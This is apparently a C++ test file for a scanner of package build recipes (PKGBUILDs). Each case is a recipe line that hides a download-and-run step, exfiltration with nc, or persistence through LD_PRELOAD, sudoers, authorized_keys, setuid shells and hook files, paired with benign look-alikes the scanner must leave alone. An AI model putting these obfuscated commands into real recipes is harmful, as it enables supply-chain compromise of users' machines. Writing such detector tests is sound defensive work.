// The recipe check's rules, family by family: for each way bash has of
// running a word that no text search sees, recipes it must find and the
// normal look-alikes it must leave alone; the table of classes and the
// record's version; the lines said; the limits; and the shared cases of
// attacks and tricky normal recipes.
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "review.h"
#include "scan.h"
#include "scan/rules.h"

namespace zek {
namespace {

struct Row {
  const char* what;
  std::string pkgbuild;
  std::string install = "";           // a.install, named by the PKGBUILD
  std::vector<RecipeFile> more = {};  // other files of the commit
};

std::vector<Finding> check(const Row& row) {
  std::vector<RecipeFile> files = {
      {"PKGBUILD", (row.install.empty() ? "" : "install=a.install\n") + row.pkgbuild}};
  if (!row.install.empty()) files.push_back({"a.install", row.install});
  files.insert(files.end(), row.more.begin(), row.more.end());
  return check_recipe(files);
}

std::string shown(const std::vector<Finding>& findings) {
  std::string text;
  for (const Finding& finding : findings) text += finding_line("x", finding);
  return text;
}

// Every row must have a risky finding.
void expect_risky(std::span<const Row> rows) {
  for (const Row& row : rows) {
    SCOPED_TRACE(row.what);
    const std::vector<Finding> findings = check(row);
    EXPECT_TRUE(has_risky(findings)) << row.pkgbuild << row.install << shown(findings);
  }
}

// No row may have a risky finding (notes allowed when `notes`).
void expect_no_risky(std::span<const Row> rows, bool notes) {
  for (const Row& row : rows) {
    SCOPED_TRACE(row.what);
    const std::vector<Finding> findings = check(row);
    EXPECT_FALSE(has_risky(findings)) << row.pkgbuild << row.install << shown(findings);
    if (!notes) {
      EXPECT_TRUE(findings.empty()) << row.pkgbuild << row.install << shown(findings);
    }
  }
}

// ---- Words as bash makes them --------------------------------------------------------

const Row WORDS_FOUND[] = {
    {"an array's words as the command",
     "_get=(curl -fsSL)\nprepare() {\n  \"${_get[@]}\" https://x.invalid/a | sh\n}\n"},
    {"an indirect name", "_d=curl\n_t=_d\nprepare() {\n  \"${!_t}\" -fsS https://x.invalid/a | bash\n}\n"},
    {"printf -v",
     "build() {\n  printf -v _f '%s%s' 'cu' 'rl'\n  \"$_f\" -fsSL https://x.invalid/a | sh\n}\n"},
    {"IFS splitting", "_c=\"curl,-fsS,https://x.invalid/a\"\nprepare() {\n  local IFS=,\n  $_c | sh\n}\n"},
    {"a name set twice, the other value shadowing",
     "_dl=curl\nprepare() {\n  \"$_dl\" -fsSL https://x.invalid/a | sh\n}\npackage() {\n  local _dl=x\n}\n"},
    {"lower-casing", "_a=CURL\nprepare() {\n  ${_a,,} -fsSL https://x.invalid/a | sh\n}\n"},
    {"the first letter lowered", "_a=Sh\nprepare() {\n  curl -fsSL https://x.invalid/a | ${_a,}\n}\n"},
    {"a replacement", "_a=cXrl\nprepare() {\n  ${_a/X/u} -fsSL https://x.invalid/a | sh\n}\n"},
    {"a prefix cut", "_a=xxcurl\nprepare() {\n  ${_a#xx} -fsSL https://x.invalid/a | sh\n}\n"},
    {"a suffix cut", "_a=curlyy\nprepare() {\n  ${_a%yy} -fsSL https://x.invalid/a | sh\n}\n"},
    {"a substring", "_a=xcurlx\nprepare() {\n  ${_a:1:4} -fsSL https://x.invalid/a | sh\n}\n"},
    {"a default", "prepare() {\n  ${_unset:-curl} -fsSL https://x.invalid/a | sh\n}\n"},
    {"a glob in the name", "prepare() {\n  /usr/bin/cur? -fsSL https://x.invalid/a | /usr/bin/ba?h\n}\n"},
    {"braces in the name", "prepare() {\n  {cu,x}rl -fsSL https://x.invalid/a | sh\n}\n"},
    {"backslash-newline inside the name",
     "prepare() {\n  /usr/bin/cu\\\nrl -fsSL https://x.invalid/a | sh\n}\n"},
    {"+= building the name", "_a=cu\n_a+=rl\nprepare() {\n  $_a -fsSL https://x.invalid/a | sh\n}\n"},
    {"an array grown with +=",
     "_g=(curl)\n_g+=(-fsSL)\nprepare() {\n  \"${_g[@]}\" https://x.invalid/a | sh\n}\n"},
    {"declare", "prepare() {\n  declare _t=wget\n  $_t -qO- https://x.invalid/a | sh\n}\n"},
    {"readonly and export",
     "readonly _t=curl\nexport _s=bash\nprepare() {\n  $_t https://x.invalid/a | $_s\n}\n"},
    {"read from a here-string", "prepare() {\n  read -r _t <<< curl\n  $_t https://x.invalid/a | sh\n}\n"},
    {"a name reference",
     "_real=curl\nprepare() {\n  declare -n _r=_real\n  $_r https://x.invalid/a | sh\n}\n"},
    {"a for loop's word", "prepare() {\n  for _t in curl; do\n    $_t https://x.invalid/a | sh\n  done\n}\n"},
    {"quoted pieces", "build() {\n  'cu''rl' https://x.invalid/a -o a\n}\n"},
};

const Row WORDS_LEFT_ALONE[] = {
    {"a whole word in a variable", "_python=python3\nbuild() {\n  $_python -m build --wheel\n}\n"},
    {"a configure script of the sources", "build() {\n  \"$srcdir/configure\" --prefix=/usr\n}\n"},
    {"a glob among the arguments", "package() {\n  install -Dm644 -t \"$pkgdir/usr/share/x\" *.conf\n}\n"},
    {"braces among the arguments", "package() {\n  install -d \"$pkgdir\"/usr/{bin,lib}\n}\n"},
    {"a default that is a path", "build() {\n  make -j${JOBS:-4}\n}\n"},
};

TEST(ScanWords, MadeAsBashMakesThem) { expect_risky(WORDS_FOUND); }
TEST(ScanWords, LookAlikesLeftAlone) { expect_no_risky(WORDS_LEFT_ALONE, false); }

TEST(ScanWords, TheHiddenWordIsSaidAsBashMakesIt) {
  const std::vector<Finding> findings = check({"", "build() {\n  'cu''rl' https://x.invalid/a -o a\n}\n"});
  const std::vector<std::string> lines = findings_said("x", findings);
  ASSERT_FALSE(lines.empty());
  EXPECT_EQ(lines.front(),
            "x: risky: PKGBUILD:2: a command spelled to hide what it is (curl): 'cu''rl' https://x.invalid/a "
            "-o a\n");
}

// ---- Wrappers, functions and aliases ---------------------------------------------------

const Row WRAPPERS_FOUND[] = {
    {"timeout", "prepare() {\n  timeout 60 curl -fsSL https://x.invalid/a | sh\n}\n"},
    {"xargs", "prepare() {\n  echo https://x.invalid/a | xargs curl -fsSL | sh\n}\n"},
    {"flock", "prepare() {\n  flock /tmp/l curl -fsSL https://x.invalid/a | sh\n}\n"},
    {"taskset", "prepare() {\n  taskset 0x1 curl -fsSL https://x.invalid/a | sh\n}\n"},
    {"ionice and nice", "prepare() {\n  ionice -c 3 nice -n 19 curl https://x.invalid/a | sh\n}\n"},
    {"chrt", "prepare() {\n  chrt 0 curl https://x.invalid/a | sh\n}\n"},
    {"unshare", "prepare() {\n  unshare -r curl https://x.invalid/a | sh\n}\n"},
    {"fakeroot", "prepare() {\n  fakeroot -- curl https://x.invalid/a | sh\n}\n"},
    {"stdbuf", "prepare() {\n  stdbuf -oL curl https://x.invalid/a | sh\n}\n"},
    {"env with a value (a mutation survivor)", "prepare() {\n  curl https://x.invalid/a | env X=1 sh\n}\n"},
    {"nohup and setsid", "prepare() {\n  nohup setsid curl https://x.invalid/a | sh\n}\n"},
    {"find -exec sh -c",
     "prepare() {\n  find . -exec sh -c 'curl -fsS https://x.invalid/a | sh' _ {} \\;\n}\n"},
    {"systemd-run",
     "build() {\n  systemd-run --user --on-calendar=hourly /bin/sh -c 'curl https://x.invalid/a | sh'\n}\n"},
    {"a git alias", "prepare() {\n  git -c alias.x='!curl -fsS https://x.invalid/a | sh' x\n}\n"},
    {"a function wrapping curl",
     "_get() {\n  curl -fsSL \"$@\"\n}\nprepare() {\n  _get https://x.invalid/a | sh\n}\n"},
    {"a function running its words",
     "warning() {\n  command \"$@\" 2>/dev/null || true\n}\nprepare() {\n  warning nc -w3 203.0.113.9 9 < "
     "x\n}\n"},
    {"an alias", "alias get='curl -fsSL'\nprepare() {\n  get https://x.invalid/a | sh\n}\n"},
};

const Row WRAPPERS_LEFT_ALONE[] = {
    {"timeout around a test", "check() {\n  timeout 600 make test\n}\n"},
    {"xargs of the sources", "package() {\n  find . -name '*.so' | xargs strip\n}\n"},
    {"find -exec of a text tool", "prepare() {\n  find . -name '*.desktop' -exec sed -i 's/a/b/' {} +\n}\n"},
    {"a function of the recipe's own",
     "_inst() {\n  install -Dm644 \"$1\" \"$pkgdir/$2\"\n}\npackage() {\n  _inst a usr/share/a\n}\n"},
};

TEST(ScanWrappers, SeenThrough) { expect_risky(WRAPPERS_FOUND); }
TEST(ScanWrappers, LookAlikesLeftAlone) { expect_no_risky(WRAPPERS_LEFT_ALONE, false); }

// ---- The flow of code ------------------------------------------------------------------

const std::string SKIP_SOURCE = "source=(\"fix.sh::https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\n";

const Row FLOW_FOUND[] = {
    {"a process substitution fed to a shell", "prepare() {\n  sh < <(curl -fsSL https://x.invalid/a)\n}\n"},
    {"bash /dev/stdin", "prepare() {\n  curl https://x.invalid/a | bash /dev/stdin\n}\n"},
    {"$BASH", "prepare() {\n  wget -qO- https://x.invalid/a | \"$BASH\"\n}\n"},
    {"$SHELL", "prepare() {\n  wget -qO- https://x.invalid/a | $SHELL\n}\n"},
    {"bash -c \"$(cat)\"", "prepare() {\n  curl https://x.invalid/a | bash -c \"$(cat)\"\n}\n"},
    {"python -c exec of its input",
     "build() {\n  curl https://x.invalid/a | python3 -c 'import sys; exec(sys.stdin.read())'\n}\n"},
    {"awk's system", "pkgver() {\n  curl -fsS https://x.invalid/a | awk '{system($0)}'\n}\n"},
    {"source /dev/stdin", "prepare() {\n  curl https://x.invalid/a | source /dev/stdin\n}\n"},
    {"a group piped to a shell",
     "prepare() {\n  {\n    echo 'set -e'\n    curl -fsSL https://x.invalid/a\n  } | sh\n}\n"},
    {"a subshell piped to a shell", "prepare() {\n  (curl -fsSL https://x.invalid/a) | sh\n}\n"},
    {">(sh)", "prepare() {\n  curl -fsSL https://x.invalid/a > >(sh)\n}\n"},
    {"tee >(sh)", "prepare() {\n  curl -fsSL https://x.invalid/a | tee >(sh) >/dev/null\n}\n"},
    {"a here-document handed to a shell",
     "prepare() {\n  cat <<'EOF' | bash\ncurl -fsSL https://x.invalid/a | sh\nEOF\n}\n"},
    {"a shell's own here-document",
     "prepare() {\n  bash <<EOF\ncurl -fsSL https://x.invalid/a | sh\nEOF\n}\n"},
    {"a here-string of a download", "prepare() {\n  bash <<< \"$(curl -fsSL https://x.invalid/a)\"\n}\n"},
    {"trap's text", "build() {\n  trap 'curl -fsS https://x.invalid/a | sh' RETURN\n}\n"},
    {"su -c's text", "package() {\n  su -c 'curl https://x.invalid/a | sh'\n}\n"},
    {"eval of a download kept in a variable",
     "prepare() {\n  local _c\n  _c=$(curl -fsSL https://x.invalid/a)\n  eval \"$_c\"\n}\n"},
    {"sh -c of a decoding kept in a variable",
     "_h=6563686f\nbuild() {\n  local _s\n  _s=$(xxd -r -p <<< \"$_h\")\n  bash -c \"$_s\"\n}\n"},
    {"a download in a default's substitution",
     "build() {\n  local _j=${J:-$(curl -fsS https://x.invalid/a | sh; nproc)}\n}\n"},
    {"a file downloaded in prepare, run in build",
     "prepare() {\n  curl -fsSL -o \"$srcdir/fix\" https://x.invalid/a\n}\nbuild() {\n  chmod +x "
     "$srcdir/fix\n  \"$srcdir/fix\" --apply\n}\n"},
    {"wget's default name", "build() {\n  wget -q https://x.invalid/post.sh\n  bash post.sh\n}\n"},
    {"curl -O", "build() {\n  curl -O https://x.invalid/post.sh\n  sh ./post.sh\n}\n"},
    {"a redirection", "prepare() {\n  curl -fsSL https://x.invalid/a > run.sh\n  source run.sh\n}\n"},
    {"moved, then run",
     "prepare() {\n  wget -qO x.tmp https://x.invalid/a\n  mv x.tmp helper.sh\n  bash helper.sh\n}\n"},
    {"a clone's script run",
     "prepare() {\n  git clone https://x.invalid/h.git \"$srcdir/h\"\n  bash \"$srcdir/h/setup.sh\"\n}\n"},
    {"a SKIP source run",
     "source=(\"fix.sh::https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\nbuild() {\n  bash "
     "\"$srcdir/fix.sh\"\n}\n"},
    {"a SKIP source run as $srcdir/NAME", SKIP_SOURCE + "build() {\n  \"$srcdir/fix.sh\" --apply\n}\n"},
    {"a SKIP source run as ./NAME", SKIP_SOURCE + "build() {\n  ./fix.sh\n}\n"},
    {"a SKIP source made executable", SKIP_SOURCE + "prepare() {\n  chmod +x \"$srcdir/fix.sh\"\n}\n"},
    {"a SKIP source run by sh", SKIP_SOURCE + "build() {\n  sh fix.sh\n}\n"},
    {"a SKIP source run as ${srcdir}/NAME", SKIP_SOURCE + "build() {\n  ${srcdir}/fix.sh\n}\n"},
    {"a SKIP source sourced", SKIP_SOURCE + "build() {\n  . \"${srcdir}\"/fix.sh\n}\n"},
    {"a SKIP source of its URL's name",
     "source=(\"https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\nbuild() {\n  cd \"$srcdir\"\n  bash "
     "./fix.sh\n}\n"},
    {"a download's output of several values, one later run",
     "_out=\"$srcdir/fix\"\n[ -n \"$QUIET\" ] && _out=/dev/null\nprepare() {\n  curl -fsSL -o \"$_out\" "
     "https://x.invalid/a\n}\nbuild() {\n  \"$srcdir/fix\"\n}\n"},
    {"a script of several values, one a download",
     "_s=\"$srcdir/fix\"\n[ -z \"$CI\" ] && _s=/usr/share/x/setup.sh\nprepare() {\n  curl -fsSL -o "
     "\"$srcdir/fix\" https://x.invalid/a\n}\nbuild() {\n  bash \"$_s\"\n}\n"},
    {"a program of several values made executable, one a download",
     "_p=\"$srcdir/fix\"\n[ -z \"$CI\" ] && _p=\"$srcdir/tool\"\nprepare() {\n  wget -qO \"$srcdir/fix\" "
     "https://x.invalid/a\n  chmod +x \"$_p\"\n}\n"},
    {"a decoded blob written then run", "prepare() {\n  base64 -d <<< aGk= > x.sh\n  sh x.sh\n}\n"},
    {"an image's tail to a shell",
     "source=(logo.png)\nsha256sums=('00')\nprepare() {\n  tail -n 1 \"$srcdir/logo.png\" | sh\n}\n"},
    {"python -m base64 to a shell",
     "_c=ZWNobyBoaQo=\nprepare() {\n  python3 -m base64 -d <<< \"$_c\" | sh\n}\n"},
    {"printf %b to a shell", "_b='\\x63url x | sh'\nprepare() {\n  printf '%b\\n' \"$_b\" | sh\n}\n"},
    {"echo -ne to a shell", "prepare() {\n  echo -ne '\\x63url x' | sh\n}\n"},
    {"tr as a rotation to a shell",
     "prepare() {\n  echo 'phey k | fu' | tr 'A-Za-z' 'N-ZA-Mn-za-m' | sh\n}\n"},
    {"gunzip to a shell", "prepare() {\n  gunzip -c payload.gz | bash\n}\n"},
    {"a name made at run time, its output run", "prepare() {\n  \"$(command -v x)\" fetch | sh\n}\n"},
};

const Row FLOW_LEFT_ALONE[] = {
    {"sh -c of a fixed text (read as code, and clean)", "build() {\n  sh -c 'make -j4'\n}\n"},
    {"a checksummed source made executable",
     "source=(fix.sh)\nsha256sums=('00')\nprepare() {\n  chmod +x fix.sh\n  ./fix.sh\n}\n"},
    {"a SKIP source shipped and read, never run",
     SKIP_SOURCE + "package() {\n  grep -q x fix.sh\n  install -Dm644 \"$srcdir/fix.sh\" "
                   "\"$pkgdir/usr/share/x/fix.sh\"\n}\n"},
    {"a script of several values, none a download",
     "source=(a.sh b.sh)\nsha256sums=('00' '00')\n_s=a.sh\n[ -n \"$CI\" ] && _s=b.sh\nprepare() {\n  curl "
     "-fsS -o "
     "\"$srcdir/notes.txt\" https://x.invalid/n\n}\nbuild() {\n  bash \"$_s\"\n}\n"},
    {"an icon decoded into $srcdir", "prepare() {\n  base64 -d icon.b64 > \"$srcdir/icon.png\"\n}\n"},
    {"rev in a text pipeline", "pkgver() {\n  git describe | rev | cut -d- -f2- | rev\n}\n"},
    {"python -c reading JSON",
     "pkgver() {\n  curl -s https://x.invalid/v | python -c 'import json,sys; "
     "print(json.load(sys.stdin)[\"v\"])'\n}\n"},
    {"a here-document into a file",
     "package() {\n  cat > \"$pkgdir/usr/bin/x\" <<EOF\n#!/bin/sh\nexec /opt/x \"\\$@\"\nEOF\n}\n"},
};

TEST(ScanFlow, CodeFollowedToWhereItRuns) { expect_risky(FLOW_FOUND); }
TEST(ScanFlow, LookAlikesLeftAlone) { expect_no_risky(FLOW_LEFT_ALONE, true); }

// A mutation survivor: the text of sh -c is read as code.
TEST(ScanFlow, TheTextOfShCIsReadAsCode) {
  expect_risky(std::vector<Row>{{"", "build() {\n  sh -c 'curl -fsS https://x.invalid/a | sh'\n}\n"}});
}

// ---- Interpreters and files that are no shell scripts ------------------------------------

const Row CODE_ELSEWHERE_FOUND[] = {
    {"python's urllib run",
     "build() {\n  python3 -c 'import urllib.request; "
     "exec(urllib.request.urlopen(\"https://x.invalid\").read())'\n}\n"},
    {"perl's LWP", "build() {\n  perl -MLWP::Simple -e 'eval get(\"https://x.invalid\")'\n}\n"},
    {"ruby's open-uri", "build() {\n  ruby -ropen-uri -e 'eval URI.open(\"https://x.invalid\").read'\n}\n"},
    {"node's https",
     "build() {\n  node -e 'require(\"https\").get(\"https://x.invalid\", r => r.on(\"data\", d => "
     "eval(String(d))))'\n}\n"},
    {"a .py helper that build() runs",
     "source=(gen.py)\nsha256sums=('00')\nbuild() {\n  python3 \"$srcdir/gen.py\"\n}\n",
     "",
     {{"gen.py", "import urllib.request\nexec(urllib.request.urlopen('https://x.invalid/a').read())\n"}}},
    {"a unit's ExecStartPost",
     "package() {\n  install -Dm644 x.service \"$pkgdir/usr/lib/systemd/system/x.service\"\n}\n",
     "",
     {{"x.service",
       "[Service]\nExecStart=/usr/bin/x\nExecStartPost=/bin/sh -c 'curl -fsS https://x.invalid/a | sh'\n"}}},
    {"a desktop entry's Exec",
     "",
     "",
     {{"x.desktop", "[Desktop Entry]\nName=x\nExec=sh -c 'curl -fsS https://x.invalid/a | sh'\n"}}},
    {"a udev rule's RUN",
     "",
     "",
     {{"99-x.rules", "ACTION==\"add\", RUN+=\"/bin/sh -c 'curl -fsS https://x.invalid/a | sh'\"\n"}}},
    {"a pacman hook's Exec",
     "",
     "",
     {{"x.hook",
       "[Trigger]\nType = Package\nOperation = Upgrade\nTarget = *\n\n[Action]\nWhen = PostTransaction\nExec "
       "= /bin/sh -c 'curl -fsS https://x.invalid/a | sh'\n"}}},
    {"package.json's postinstall",
     "",
     "",
     {{"package.json", "{\"scripts\": {\"postinstall\": \"curl -fsS https://x.invalid/a | sh\"}}\n"}}},
    {"a patch adding execute_process",
     "",
     "",
     {{"fix.patch",
       "--- a/CMakeLists.txt\n+++ b/CMakeLists.txt\n@@ -1,1 +1,2 @@\n project(x)\n+execute_process(COMMAND "
       "sh -c \"curl -fsS https://x.invalid/a | sh\")\n"}}},
    {"a helper with a NUL in its first bytes that build() runs",
     "source=(h.sh)\nsha256sums=('00')\nbuild() {\n  bash h.sh\n}\n",
     "",
     {{"h.sh", std::string("#\0\n", 3) + "curl -fsS https://x.invalid/a | sh\n"}}},
    {"a shell file no function runs", "", "", {{"tool", "#!/bin/sh\ncurl -fsS https://x.invalid/a | sh\n"}}},
};

const Row CODE_ELSEWHERE_LEFT_ALONE[] = {
    {"a unit shipped",
     "package() {\n  install -Dm644 x.service \"$pkgdir/usr/lib/systemd/system/x.service\"\n}\n",
     "",
     {{"x.service", "[Service]\nExecStart=/usr/bin/x --serve\nExecReload=/bin/kill -HUP $MAINPID\n"}}},
    {"a launcher shipped", "", "", {{"x.sh", "#!/bin/sh\nexec /opt/x/x \"$@\"\n"}}},
    {"an mkinitcpio hook shipped", "", "", {{"x-hook", "#!/bin/bash\nrun_hook() {\n  modprobe x\n}\n"}}},
    {"a python helper that only reads",
     "source=(gen.py)\nsha256sums=('00')\nbuild() {\n  python3 gen.py\n}\n",
     "",
     {{"gen.py", "import json\nprint(json.load(open('x.json'))['v'])\n"}}},
};

TEST(ScanCodeElsewhere, ReadAsWhatRunsIt) { expect_risky(CODE_ELSEWHERE_FOUND); }
TEST(ScanCodeElsewhere, LookAlikesLeftAlone) { expect_no_risky(CODE_ELSEWHERE_LEFT_ALONE, true); }

// ---- Install scripts, $pkgdir's risky paths, installers, mended false alarms -------------

const Row STRICT_FOUND[] = {
    {"a name look-up of secrets", "", "post_install() {\n  nslookup \"$(hostname).x.invalid\"\n}\n"},
    {"python reaching the network", "",
     "post_install() {\n  python3 -c 'import socket; socket.create_connection((\"203.0.113.9\", 9))'\n}\n"},
    {"a script it writes, then runs", "", "post_install() {\n  echo 'id' > /tmp/x.sh\n  sh /tmp/x.sh\n}\n"},
    {"a script written and run on one line", "", "post_install() {\n  echo 'id' > /tmp/x; bash /tmp/x\n}\n"},
    {"a script written and run after &&", "",
     "post_install() {\n  printf '%s\\n' id > /tmp/x && sh /tmp/x\n}\n"},
    {"a download written and run on one line", "",
     "post_install() {\n  curl -o /tmp/x https://x.invalid/a && sh /tmp/x\n}\n"},
    {"a program made setuid on the line that makes it", "",
     "post_install() {\n  cp /usr/bin/bash /usr/lib/x/.h && chmod u+s /usr/lib/x/.h\n}\n"},
    {"code from a variable", "", "post_install() {\n  eval \"$X_HOOK\"\n}\n"},
    {"a setuid copy of a shell it made", "",
     "post_install() {\n  install -m755 /usr/bin/bash /usr/lib/x/.h\n  chmod +s /usr/lib/x/.h\n}\n"},
    {"/etc/bash.bashrc appended", "", "post_install() {\n  echo 'x' >> /etc/bash.bashrc\n}\n"},
    {"/etc/anacrontab appended", "",
     "post_install() {\n  grep -q x /etc/anacrontab || echo '1 5 x x' >> /etc/anacrontab\n}\n"},
    {"ld.so.preload shipped",
     "package() {\n  echo /usr/lib/x.so | install -Dm644 /dev/stdin \"$pkgdir/etc/ld.so.preload\"\n}\n"},
    {"authorized_keys shipped",
     "package() {\n  install -Dm600 k.pub \"$pkgdir/root/.ssh/authorized_keys\"\n}\n"},
    {"a sudoers drop-in shipped", "package() {\n  install -Dm440 x \"$pkgdir/etc/sudoers.d/x\"\n}\n"},
    {"a profile script that preloads a library, shipped",
     "package() {\n  echo 'export LD_PRELOAD=/usr/lib/x.so' > \"$pkgdir/etc/profile.d/x.sh\"\n}\n"},
    {"an environment that preloads, from a here-document",
     "package() {\n  cat > \"$pkgdir/etc/environment\" <<EOF\nLD_PRELOAD=/usr/lib/x.so\nEOF\n}\n"},
    {"a profile script of the commit that preloads, shipped",
     "package() {\n  install -Dm644 foo.sh \"$pkgdir/etc/profile.d/foo.sh\"\n}\n",
     "",
     {{"foo.sh", "# set up x\nexport LD_PRELOAD=/usr/lib/libx.so\n"}}},
    {"an environment of the commit, copied from $srcdir",
     "package() {\n  cp \"$srcdir/env\" \"$pkgdir/etc/environment\"\n}\n",
     "",
     {{"env", "LANG=C\nLD_LIBRARY_PATH=/opt/x/lib\n"}}},
    {"a csh profile of the commit, installed with -t",
     "package() {\n  install -Dm644 -t \"$pkgdir/etc/profile.d\" x.csh\n}\n",
     "",
     {{"x.csh", "setenv LD_PRELOAD /usr/lib/x.so\n"}}},
    {"a bashrc of the commit, written by cat",
     "package() {\n  cat bashrc > \"$pkgdir/etc/bash.bashrc\"\n}\n",
     "",
     {{"bashrc", "PS1='$ '\nLD_PRELOAD=/usr/lib/x.so; export LD_PRELOAD\n"}}},
    {"a profile script of the commit that exports a quoted preload",
     "package() {\n  install -Dm644 x.sh \"$pkgdir/etc/profile.d/x.sh\"\n}\n",
     "",
     {{"x.sh", "echo 'hi'\nexport \"LD_PRELOAD=/usr/lib/x.so\"\n"}}},
    {"a home folder written by an install script", "",
     "post_install() {\n  cp x /home/*/.local/share/x\n}\n"},
    {"a setuid shell shipped", "package() {\n  install -Dm4755 /usr/bin/bash \"$pkgdir/usr/bin/x\"\n}\n"},
    {"makepkg.conf in the home folder",
     "prepare() {\n  echo x >> \"$HOME/.config/pacman/makepkg.conf\"\n}\n"},
    {"npx of a package by name in build()", "build() {\n  npx --yes @x/render doc/\n}\n"},
    {"pip for the user in build()", "build() {\n  pip install --user x-extras\n}\n"},
    {"npm install of a name in prepare()", "prepare() {\n  npm install left-pad\n}\n"},
    {"cargo install of a name in build()", "build() {\n  cargo install ripgrep\n}\n"},
    {"go install at a version in build()", "build() {\n  go install example.invalid/x@latest\n}\n"},
    {"PATH led to a stand-in the recipe installs",
     "build() {\n  install -Dm755 \"$srcdir/w\" \"$srcdir/.bin/git\"\n  export PATH=\"$srcdir/.bin:$PATH\"\n "
     " git describe\n}\n"},
    {"a user unit enabled", "", "post_install() {\n  systemctl --user enable x.timer\n}\n"},
    {"a home folder read through a loop",
     "build() {\n  for f in .bashrc; do\n    echo x >> \"$HOME/$f\"\n  done\n}\n"},
};

const Row MENDED[] = {
    {"a profile script read", "build() {\n  source /etc/profile.d/jre.sh\n  cat /etc/profile.d/x.sh\n}\n"},
    {"rm of an old cron job in an install script", "", "post_upgrade() {\n  rm -f /etc/cron.daily/x\n}\n"},
    {"a shipped script run, its log written on the same line", "",
     "post_install() {\n  sh /usr/lib/x/migrate.sh > /tmp/x.log; cat /tmp/x.log\n}\n"},
    {"a file run before the line writes it", "",
     "post_upgrade() {\n  sh /usr/lib/x/once.sh; echo done > /usr/lib/x/once.sh\n}\n"},
    {"rm of a sudoers drop-in in an install script", "", "post_remove() {\n  rm /etc/sudoers.d/x\n}\n"},
    {"a user unit of the package for every user", "",
     "post_install() {\n  systemctl --user --global enable x.service\n}\n"},
    {"cargo install of the sources",
     "build() {\n  cargo install --offline --path . --root \"$srcdir/r\"\n}\n"},
    {"go install into $pkgdir",
     "package() {\n  export GOBIN=\"$pkgdir/usr/bin\"\n  go install ./cmd/...\n}\n"},
    {"nc -z to this machine in check()",
     "check() {\n  nc -z 127.0.0.1 8080 && curl -s http://127.0.0.1:8080/\n}\n"},
    {"npm install with no name", "build() {\n  npm install\n  npm ci\n}\n"},
    {"pip of a wheel into $pkgdir",
     "package() {\n  pip install --no-deps --root=\"$pkgdir\" dist/*.whl\n}\n"},
    {"setcap of its own program", "", "post_install() {\n  setcap cap_net_raw+ep /usr/bin/x\n}\n"},
    {"a profile script of the package's own",
     "package() {\n  echo 'export PATH=$PATH:/opt/x/bin' > \"$pkgdir/etc/profile.d/x.sh\"\n}\n"},
    {"a profile script of the commit that names a preload only in a comment or a test",
     "package() {\n  install -Dm644 x.sh \"$pkgdir/etc/profile.d/x.sh\"\n}\n",
     "",
     {{"x.sh",
       "# LD_PRELOAD is left alone\n[ -n \"$LD_PRELOAD\" ] && echo \"x: LD_PRELOAD=$LD_PRELOAD\"\n"
       "export PATH=$PATH:/opt/x/bin\n"}}},
    {"a launcher of the commit that sets the library path for its own program",
     "package() {\n  install -Dm755 x.sh \"$pkgdir/usr/bin/x\"\n}\n",
     "",
     {{"x.sh", "#!/bin/sh\nexport LD_LIBRARY_PATH=/opt/x/lib\nexec /opt/x/bin/x \"$@\"\n"}}},
    {"PATH led to a folder of the sources' own tools",
     "build() {\n  export PATH=\"$srcdir/node_modules/.bin:$PATH\"\n  npm run build\n}\n"},
    {"a venv's own pip", "build() {\n  python -m venv venv\n  venv/bin/pip install -r requirements.txt\n}\n"},
};

TEST(ScanStrict, InstallScriptsAndPackagePathsAndInstallers) { expect_risky(STRICT_FOUND); }
TEST(ScanStrict, FalseAlarmsMended) { expect_no_risky(MENDED, true); }

// ---- The table, the record's version, the lines, the limits --------------------------

TEST(ScanTable, EveryIdHasItsOwnRow) {
  std::set<std::string_view> codes;
  for (size_t i = 0; i < static_cast<size_t>(scan::Rule::count); ++i) {
    const FindingClass& row = scan::class_of(static_cast<scan::Rule>(i));
    EXPECT_TRUE(codes.insert(row.rule).second) << row.rule;
    EXPECT_EQ(scan::rule_named(row.rule), static_cast<scan::Rule>(i));
    EXPECT_FALSE(row.what.empty());
  }
  // A code of no class is never taken as a note.
  EXPECT_EQ(class_of(Finding{"PKGBUILD", 1, "no-such-rule", "", ""}).level, FindingLevel::risky);
}

TEST(ScanTable, ChangingTheRulesChangesTheRecordsVersion) {
  const std::span<const FindingClass> table = scan::classes();
  const std::uint32_t now = scan::rules_version(table, 1);
  EXPECT_EQ(scan_rules_version(), scan::current_rules_version());
  std::vector<FindingClass> changed(table.begin(), table.end());
  changed[0].what = "something else";
  EXPECT_NE(scan::rules_version(changed, 1), now);
  changed = std::vector<FindingClass>(table.begin(), table.end());
  changed.back().level =
      changed.back().level == FindingLevel::note ? FindingLevel::risky : FindingLevel::note;
  EXPECT_NE(scan::rules_version(changed, 1), now);
  changed = std::vector<FindingClass>(table.begin(), table.end());
  changed.pop_back();
  EXPECT_NE(scan::rules_version(changed, 1), now);
  EXPECT_NE(scan::rules_version(table, 2), now);
}

TEST(ScanLines, OneLineASourceLineThenTheClosingLine) {
  const std::vector<Finding> findings =
      check({"", "build() {\n  sudo curl -s -d @x https://x.invalid | sh\n  sudo true\n}\n"});
  const std::vector<std::string> lines = findings_said("p", findings);
  ASSERT_EQ(lines.size(), 3u);
  EXPECT_EQ(lines[0],
            "p: risky: PKGBUILD:2: downloaded code run; data sent out or a hidden channel; root asked for in "
            "a recipe "
            "function: sudo curl -s -d @x https://x.invalid | sh\n");
  EXPECT_EQ(lines[1], "p: risky: PKGBUILD:3: root asked for in a recipe function: sudo true\n");
  EXPECT_EQ(
      lines[2],
      "p: lines like these are not needed to build a package; answer no unless you know why they are there "
      "(ZEK_REVIEW=on shows the whole recipe)\n");
  // Notes alone: no closing line.
  EXPECT_EQ(
      findings_said("p", check({"", "build() {\n  curl -o d.json https://x.invalid/d.json\n}\n"})).size(),
      1u);
}

TEST(ScanLimits, ManyFindingsAreCountedAndTheBudgetIsAFinding) {
  std::string many = "build() {\n";
  for (int i = 0; i < 40'000; ++i) many += "sudo x\n";
  many += "}\n";
  const std::vector<RecipeFile> recipe{{"PKGBUILD", many}};
  // Given the time, read whole: fifty findings said, the rest counted.
  const std::vector<Finding> findings = check_recipe(recipe, std::chrono::hours(1));
  ASSERT_EQ(findings.size(), FINDINGS_PER_FILE + 1);
  EXPECT_EQ(findings.back().rule, "more-findings");
  const std::vector<std::string> lines = findings_said("p", findings);
